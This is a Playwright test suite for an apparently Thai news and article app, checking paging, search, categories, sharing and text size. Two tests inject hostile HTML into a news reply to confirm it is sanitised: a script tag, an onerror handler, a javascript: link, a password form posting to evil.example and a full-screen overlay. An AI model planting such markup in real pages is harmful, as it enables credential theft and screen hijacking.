/*
 * Drives the running app in a browser through its news, article and infographic screens, and
 * compares what is on view with the requests sent to the backend. Most tests go through start,
 * which leaves the home screen with its popup closed, and then open a screen from the menu. The
 * arrays from queriesOf and requestsTo fill up live as requests go out, so a test empties or
 * creates one just before the action it wants to measure. Two tests alter a news reply on its way
 * to the app, to see how the detail screen renders unwelcome markup.
 */
import type { Page } from '@playwright/test';
import {
  animationsSettled,
  isReply,
  openFromMenu,
  pressBack,
  queriesOf,
  requestsTo,
  screenEntered,
  scrollUntil,
  signIn,
  watchScreens,
} from './helpers/app';
import { expect, test } from './helpers/fixtures';

/** Starts the app and closes the featured popup the start offers. */
async function start(page: Page): Promise<void> {
  await watchScreens(page);
  await page.goto('/');
  const popup = page.locator('page-popup');
  await expect(popup).toBeVisible();
  // The exact match matters: names match by substring otherwise, and the popup's other button,
  // "เปิดอ่านข่าวเด่น", contains the same letters, so the locator would find two buttons and
  // throw.
  await popup.getByRole('button', { name: 'ปิด', exact: true }).click();
  // Waits until the popup has left the page, so that it cannot catch the taps that follow.
  await expect(popup).toHaveCount(0);
}

/** Scrolls a list until its infinite scroll is switched off: no more pages. */
const scrollToEnd = (page: Page, screen: string) =>
  scrollUntil(page, screen, () =>
    page
      .locator(`${screen} ion-infinite-scroll`)
      .evaluate((el) => (el as HTMLIonInfiniteScrollElement).disabled),
  );

test.describe('content library', () => {
  // The offset of a request is the number of rows already held, not a page number times 15. With
  // 40 seeded items the rows grow 15, 30, 40 and the offsets are 0, 15, 30, 40; the request at 40
  // brings nothing and switches the scroll off.
  test('news pages by the rows held: offsets 0, 15, 30, then the end', async ({ page }) => {
    const pages = queriesOf(page, 'json_news_list');
    await start(page);
    pages.length = 0; // the home screen's own list
    await openFromMenu(page, 'ข่าวสารและกิจกรรม');
    const rows = page.locator('page-news .row');
    await expect(rows).toHaveCount(15);
    await expect(page.locator('page-news ion-title')).toHaveText('ข่าวสารและกิจกรรม');
    await scrollToEnd(page, 'page-news');
    // Counted only after the scroll has ended, because the last expected offset is this total.
    const seeded = await rows.count();
    // Exactly four requests are accepted, so this holds for 31 to 45 seeded items. A 46th would
    // need one more page and fail the comparison.
    expect(pages.map((q) => [q['offset'], q['limit'], q['category_id']])).toEqual([
      ['0', '15', ''],
      ['15', '15', ''],
      ['30', '15', ''],
      [String(seeded), '15', ''],
    ]);
    expect(seeded).toBeGreaterThan(30);
    expect(
      await page
        .locator('page-news ion-infinite-scroll')
        .evaluate((el) => (el as HTMLIonInfiniteScrollElement).disabled),
    ).toBe(true);
  });

  test('a category choice: the check mark, a fresh filtered list, and back leads home', async ({ page }) => {
    const pages = queriesOf(page, 'json_news_list');
    await start(page);
    await openFromMenu(page, 'ข่าวสารและกิจกรรม');
    await expect(page.locator('page-news .row').first()).toBeVisible();
    await page.locator('page-news').getByRole('button', { name: 'เลือกหมวดหมู่' }).click();
    const chooser = page.locator('page-news_category');
    await expect(chooser.locator('ion-title')).toHaveText('หมวดหมู่');
    const entries = chooser.locator('.category');
    // Before any choice the "show all" entry comes first and is the one checked, both by its mark
    // and by aria-pressed.
    await expect(entries.first().locator('.name')).toHaveText('แสดงทั้งหมด');
    await expect(entries.locator('.check')).toHaveCount(1);
    await expect(chooser.locator('.category[aria-pressed="true"]')).toHaveText(/แสดงทั้งหมด/);

    // The index counts from zero and entry 0 is "show all", so this is a real category with an id
    // of its own.
    const chosen = entries.nth(2);
    const name = (await chosen.locator('.name').textContent())!.trim();
    // Emptied right before the click, so that pages[0] below is the first query of the filtered
    // list and not one from the list opened earlier.
    pages.length = 0;
    await chosen.click();
    const list = page.locator('page-news');
    // Waiting for a row also ensures that the filtered request has been recorded before pages[0]
    // is read, and that the loop below does not run over a list still loading.
    await expect(list.locator('.row').first()).toBeVisible();
    expect(pages[0]['category_id']).not.toBe('');
    expect(pages[0]['offset']).toBe('0');
    for (const category of await list.locator('.row .category').allTextContents())
      expect(category).toBe(name);

    // Opening the chooser again shows that the choice was remembered: the pressed entry is now the
    // chosen one.
    await list.getByRole('button', { name: 'เลือกหมวดหมู่' }).click();
    await expect(page.locator('page-news_category .category[aria-pressed="true"] .name')).toHaveText(name);
    await page.locator('page-news_category').getByRole('button', { name: 'ย้อนกลับ' }).click();
    await page.locator('page-news').getByRole('button', { name: 'ย้อนกลับ' }).click();
    await expect(page.locator('page-home')).toBeVisible();
    // No news screen may be left, not even a hidden one. A category choice that stacked a second
    // list on top of the first would leave one behind here.
    await expect(page.locator('page-news')).toHaveCount(0);
  });

  test('an article search reaches the backend as typed; back closes the box and keeps the rows', async ({
    page,
  }) => {
    const pages = queriesOf(page, 'json_content_list');
    await start(page);
    await openFromMenu(page, 'บทความด้าน วทน.');
    const screen = page.locator('page-article');
    await expect(screen.locator('.row').first()).toBeVisible();
    await screen.getByRole('button', { name: 'ค้นหาบทความ' }).click();
    const box = screen.getByRole('textbox', { name: 'ค้นหาบทความ' });
    await expect(box).toBeFocused();
    // The ampersand is the point of this text: put into a query string unescaped, it would end the
    // value, and the backend would get only the part before it.
    const typed = 'ท้องฟ้า & สีฟ้า';
    await box.fill(typed);
    pages.length = 0;
    await box.press('Enter');
    // Polled because the request goes out some time after the key press. Comparing the whole array
    // also shows that one Enter sends one request, starting from offset 0.
    await expect.poll(() => pages.map((q) => [q['search'], q['offset']])).toEqual([[typed, '0']]);

    await box.fill('ท้องฟ้า');
    // This search's own reply: the one before may still be on its way.
    const searched = page.waitForResponse(
      (reply) =>
        isReply('json_content_list')(reply) && new URL(reply.url()).searchParams.get('search') === 'ท้องฟ้า',
    );
    // The wait for the reply is set up before this press and awaited after it; set up afterwards,
    // it could miss a fast reply and hang.
    await box.press('Enter');
    const found = ((await (await searched).json()).data as unknown[]).length;
    // With no hits, the row counts below would compare zero with zero and prove nothing about the
    // search.
    expect(found).toBeGreaterThan(0);
    await expect(screen.locator('.row')).toHaveCount(found);
    // The first back is used up by the search box: the title returns, the found rows stay and the
    // app does not leave for home.
    await pressBack(page);
    await expect(screen.locator('ion-title')).toHaveText('บทความด้าน วทน.');
    await expect(screen.locator('.row')).toHaveCount(found);
    await expect(page.locator('page-home')).toBeHidden();

    await screen.getByRole('button', { name: 'ค้นหาบทความ' }).click();
    // Back only hid the box, so its text is still there when the box is opened again.
    await expect(box).toHaveValue('ท้องฟ้า');
    pages.length = 0;
    // The box's own close button differs from back: it drops the search, which shows as one new
    // request with an empty search text.
    await screen.getByRole('button', { name: 'ปิดการค้นหา' }).click();
    await expect.poll(() => pages.map((q) => q['search'])).toEqual(['']);
  });

  test('the search text survives a category choice: the new list opens searching', async ({ page }) => {
    const pages = queriesOf(page, 'json_content_list');
    await start(page);
    await openFromMenu(page, 'บทความด้าน วทน.');
    const screen = page.locator('page-article');
    await screen.getByRole('button', { name: 'ค้นหาบทความ' }).click();
    await screen.getByRole('textbox', { name: 'ค้นหาบทความ' }).fill('ดาว');
    await screen.getByRole('textbox', { name: 'ค้นหาบทความ' }).press('Enter');
    await screen.getByRole('button', { name: 'เลือกหมวดหมู่' }).click();
    // Emptied after the search and before the choice, so the single request expected below can
    // only come from the list that the choice opens.
    pages.length = 0;
    await page.locator('page-article_category .category').nth(1).click();
    const fresh = page.locator('page-article');
    await expect(fresh.getByRole('textbox', { name: 'ค้นหาบทความ' })).toHaveValue('ดาว');
    // The text in the box alone would not show that it is used, so the request is checked too: it
    // must carry both the search and a category.
    await expect.poll(() => pages.length).toBe(1);
    expect(pages[0]['search']).toBe('ดาว');
    expect(pages[0]['category_id']).not.toBe('');
  });

  test('a body holding a script and an onerror attribute renders without running either', async ({
    page,
  }) => {
    const errors: string[] = [];
    // Collects uncaught exceptions from the page, so that a rendering which breaks on the added
    // markup fails the test even if the screen looks right.
    page.on('pageerror', (error) => errors.push(error.message));
    // The real reply is fetched first and only its detail text is extended, so the screen still
    // gets a complete record.
    await page.route('**/api/json_news?*', async (route) => {
      const reply = await route.fetch();
      const body = await reply.json();
      // Three ways to run code from a body, each setting a window variable of its own, so that a
      // failure tells which one ran.
      body.data[0].detail +=
        '<p id="hostile">ก่อน<script>window.__bodyScript = 1</script></p>' +
        '<img id="broken" src="/no-such-picture.png" onerror="window.__bodyOnerror = 1">' +
        '<a id="js-link" href="javascript:window.__bodyLink = 1">ลิงก์</a>';
      await route.fulfill({ response: reply, json: body });
    });
    await start(page);
    await openFromMenu(page, 'ข่าวสารและกิจกรรม');
    await page.locator('page-news .row').first().click();
    const body = page.locator('page-news_detail .content-body');
    await expect(body.locator('#hostile')).toHaveText('ก่อน');
    // The picture's load has failed, which is when an onerror handler would have run.
    await expect
      .poll(() => body.locator('#broken').evaluate((img: HTMLImageElement) => img.complete))
      .toBe(true);
    // The link's code would run only on a tap, so it has to be clicked before the variables are
    // read.
    await body.locator('#js-link').click();
    // Evaluated inside the page, where the variables would live. One that was never set comes back
    // as undefined.
    expect(
      await page.evaluate(() => {
        const w = window as unknown as Record<string, unknown>;
        return [w['__bodyScript'], w['__bodyOnerror'], w['__bodyLink']];
      }),
    ).toEqual([undefined, undefined, undefined]);
    // The attribute itself must be gone, which is a stronger check than the handler not having run
    // so far.
    expect(await body.locator('#broken').getAttribute('onerror')).toBeNull();
    await expect(page.locator('page-news_detail')).toBeVisible();
    expect(errors).toEqual([]);
  });

  test('a body cannot send a form nor lie over the screen, and keeps its texts', async ({ page }) => {
    const outside: string[] = [];
    // Listens before the app is opened, so that a request to the form's target is caught at
    // whatever point it would be sent.
    page.on('request', (request) => {
      if (request.url().includes('evil.example')) outside.push(request.url());
    });
    await page.route('**/api/json_news?*', async (route) => {
      const reply = await route.fetch();
      const body = await reply.json();
      body.data[0].detail +=
        '<form action="https://evil.example/phish"><input name="password" value="secret">' +
        '<button id="send">ยืนยันรหัสผ่าน</button></form>' +
        '<div id="cover" style="position:fixed;inset:0;z-index:2147483647;background:red">ปิดทับ</div>';
      await route.fulfill({ response: reply, json: body });
    });
    await start(page);
    await openFromMenu(page, 'ข่าวสารและกิจกรรม');
    await page.locator('page-news .row').first().click();
    const detail = page.locator('page-news_detail');
    const body = detail.locator('.content-body');
    await expect(body).toContainText('ยืนยันรหัสผ่าน');
    // The form elements are removed but the button's label stays as plain text, so the reader
    // loses no wording.
    await expect(body.locator('form, input, button')).toHaveCount(0);
    await body.getByText('ยืนยันรหัสผ่าน').click();

    // The cover stays inside the body's box; the header's controls still take a tap.
    const [box, cover] = await Promise.all([body.boundingBox(), body.locator('#cover').boundingBox()]);
    // One pixel of slack on either side allows for fractional layout. A body box from y 100 to 500
    // lets the cover reach from 99 to 501.
    expect(cover!.y).toBeGreaterThanOrEqual(box!.y - 1);
    expect(cover!.y + cover!.height).toBeLessThanOrEqual(box!.y + box!.height + 1);
    // A click needs its target to be the topmost element at that point, so the alert that follows
    // proves that nothing lies over the header.
    await detail.getByRole('button', { name: 'แชร์', exact: true }).click();
    await expect(page.locator('ion-alert')).toContainText('คุณไม่ได้เข้าสู่ระบบ');
    expect(page.url()).not.toContain('evil.example');
    expect(outside).toEqual([]);
  });

  test('the signed-out share alert closed by Escape, the backdrop or back opens no menu and no sheet', async ({
    page,
  }) => {
    await start(page);
    await openFromMenu(page, 'อินโฟกราฟิก');
    await page.locator('page-infographic .row').first().click();
    const detail = page.locator('page-infographic_detail');
    await expect(detail.locator('.content-title')).toBeVisible();
    await screenEntered(page, 'page-infographic_detail');
    const alert = page.locator('ion-alert');
    // Each entry pairs a label with a function, so that nothing is pressed until the loop calls
    // it; the label becomes the message of a failed check. The backdrop is clicked near its corner
    // because the alert box covers its middle.
    const ways: [string, () => Promise<unknown>][] = [
      ['Escape', () => page.keyboard.press('Escape')],
      ['the backdrop', () => alert.locator('ion-backdrop').click({ position: { x: 8, y: 8 } })],
      ['the back button', () => pressBack(page)],
    ];
    // The same detail screen serves all three rounds, so a way that left something open would also
    // upset the round after it.
    for (const [way, close] of ways) {
      await detail.getByRole('button', { name: 'แชร์', exact: true }).click();
      await expect(alert, way).toContainText('คุณไม่ได้เข้าสู่ระบบ');
      // Closed once it is up: a press before then belongs to the screen.
      await expect(alert, way).toBeVisible();
      await animationsSettled(page);
      await close();
      await expect(alert, way).toHaveCount(0);
      // A menu or a sheet would start sliding in as the alert goes.
      await animationsSettled(page);
      await expect(page.locator('ion-menu'), way).not.toHaveClass(/show-menu/);
      await expect(page.locator('vora-share-sheet'), way).toHaveCount(0);
      await expect(detail, way).toBeVisible();
    }
  });

  test('sharing signed out: "ฉันเข้าใจ" shares without points, "เข้าสู่ระบบ" opens the menu', async ({ page }) => {
    // Stays empty through the whole test: neither sharing without an account nor choosing to sign
    // in may ask the backend for points.
    const points = queriesOf(page, 'json_eventpoint');
    await start(page);
    await openFromMenu(page, 'อินโฟกราฟิก');
    await page.locator('page-infographic .row').first().click();
    const detail = page.locator('page-infographic_detail');
    // Read before sharing, as the sheet's message has to be this very title.
    const title = (await detail.locator('.content-title').textContent())!.trim();
    await detail.getByRole('button', { name: 'แชร์', exact: true }).click();
    const alert = page.locator('ion-alert');
    await expect(alert).toContainText('คุณไม่ได้เข้าสู่ระบบ');
    await expect(alert).toContainText('คุณจะไม่ได้รับคะแนนจากการแชร์หากไม่ได้เข้าสู่ระบบ');
    await alert.getByRole('button', { name: 'ฉันเข้าใจ' }).click();
    const sheet = page.locator('vora-share-sheet');
    await expect(sheet.locator('.subject')).toHaveText('Share from VORA');
    await expect(sheet.locator('.message')).toHaveText(title);
    await expect(sheet.locator('img.picture')).toBeVisible();
    await expect(sheet.getByLabel('ลิงก์')).toHaveValue(/^https?:\/\//);
    await sheet.getByRole('button', { name: 'ปิด', exact: true }).click();
    await expect(sheet).toHaveCount(0);

    // Shares a second time to take the alert's other button, which leads to the sign-in menu and
    // must not open the sheet as well.
    await detail.getByRole('button', { name: 'แชร์', exact: true }).click();
    await page.locator('ion-alert').getByRole('button', { name: 'เข้าสู่ระบบ' }).click();
    await expect(page.locator('ion-menu')).toHaveClass(/show-menu/);
    await expect(page.getByRole('button', { name: 'เข้าสู่ระบบด้วย Google' })).toBeVisible();
    await expect(page.locator('vora-share-sheet')).toHaveCount(0);
    expect(points).toEqual([]);
  });

  test('sharing signed in: granted shares at once; the second share is refused with the reason', async ({
    page,
    people,
  }) => {
    // The first share must be granted, so it needs a person who has not shared this article yet.
    const person = await people.make();
    // Whole requests are kept here instead of queries, because the fields are read from the POST
    // body.
    const asked = requestsTo(page, 'json_eventpoint');
    await start(page);
    await signIn(page, person);
    await openFromMenu(page, 'บทความด้าน วทน.');
    await page.locator('page-article .row').nth(3).click();
    const detail = page.locator('page-article_detail');
    await expect(detail.locator('.content-title')).toBeVisible();

    await detail.getByRole('button', { name: 'แชร์', exact: true }).click();
    const sheet = page.locator('vora-share-sheet');
    await expect(sheet.locator('.subject')).toHaveText('Share from VORA');
    await expect(page.locator('ion-alert')).toHaveCount(0);
    // The sheet is already up, so the request for points has been made and asked[0] exists. A
    // missing body would parse as an empty form and fail the comparison.
    const form = new URLSearchParams(asked[0].postData() ?? '');
    expect([form.get('type'), form.get('user_id')]).toEqual(['article', String(person.id)]);
    await sheet.getByRole('button', { name: 'ปิด', exact: true }).click();
    await expect(sheet).toHaveCount(0);

    // Same person and same article again: this time the backend refuses and gives its reason.
    await detail.getByRole('button', { name: 'แชร์', exact: true }).click();
    const alert = page.locator('ion-alert');
    await expect(alert).toContainText('คำเตือน');
    await expect(alert).toContainText('คุณจะไม่ได้รับคะแนนจากการแชร์ เนื่องจาก: คุณได้รับคะแนนจากการแชร์เนื้อหานี้ไปแล้ว');
    await expect(page.locator('vora-share-sheet')).toHaveCount(0);
    // A refusal withholds the points, not the sharing: once it is confirmed, the sheet opens all
    // the same.
    await alert.getByRole('button', { name: 'ตกลง' }).click();
    await expect(page.locator('vora-share-sheet .subject')).toHaveText('Share from VORA');
    // One request per tap on share. Confirming the warning must not ask for a third time.
    expect(asked).toHaveLength(2);
  });

  test('text size: "larger" then "medium" size the body and source, never the title', async ({ page }) => {
    await start(page);
    await openFromMenu(page, 'ข่าวสารและกิจกรรม');
    await page.locator('page-news .row').first().click();
    const detail = page.locator('page-news_detail');
    await expect(detail.locator('.content-body')).toBeVisible();
    // Measures the computed sizes in pixels, in the order title, body, source. The item must have
    // a paragraph and a source, since a selector that finds nothing throws.
    const sizes = () =>
      detail.evaluate((screen) =>
        ['.content-title', '.content-body p', '.content-source'].map((selector) =>
          parseFloat(getComputedStyle(screen.querySelector(selector)!).fontSize),
        ),
      );
    const [title, body, source] = await sizes();

    await detail.getByRole('button', { name: 'ขนาดตัวอักษร' }).click();
    await page.locator('page-api-radio-popover').getByRole('button', { name: 'ตัวอักษรใหญ่' }).click();
    // The popover has to be gone before measuring, so that the choice has been handed back to the
    // screen.
    await expect(page.locator('page-api-radio-popover')).toHaveCount(0);
    const larger = await sizes();
    expect(larger[0]).toBe(title);
    expect(larger[1]).toBeGreaterThan(body);
    expect(larger[2]).toBeGreaterThan(source);

    await detail.getByRole('button', { name: 'ขนาดตัวอักษร' }).click();
    await page.locator('page-api-radio-popover').getByRole('button', { name: 'ตัวอักษรปกติ' }).click();
    await expect(page.locator('page-api-radio-popover')).toHaveCount(0);
    const medium = await sizes();
    expect(medium[0]).toBe(title);
    // The normal size is a fixed 16 pixels for the body, whatever size was chosen before it.
    expect(medium[1]).toBe(16);
  });

  test('the featured popup at start opens its news item', async ({ page }) => {
    const details = queriesOf(page, 'json_news');
    // Does not use start, which would close the popup. The wait is created before the page loads,
    // as the reply comes during loading.
    const featured = page.waitForResponse(/json_featurenews/);
    await page.goto('/');
    const record = (await (await featured).json()).data;
    const popup = page.locator('page-popup');
    await expect(popup.getByRole('img', { name: 'ข่าวเด่น' })).toBeVisible();
    await popup.getByRole('button', { name: 'เปิดอ่านข่าวเด่น' }).click();
    await expect(popup).toHaveCount(0);
    await expect(page.locator('page-news_detail .content-title')).toBeVisible();
    // Exactly one detail request, for the id in the featured record. Query values are text, so the
    // id is turned into a string.
    expect(details.map((q) => q['id'])).toEqual([String(record.content_id)]);
  });
});
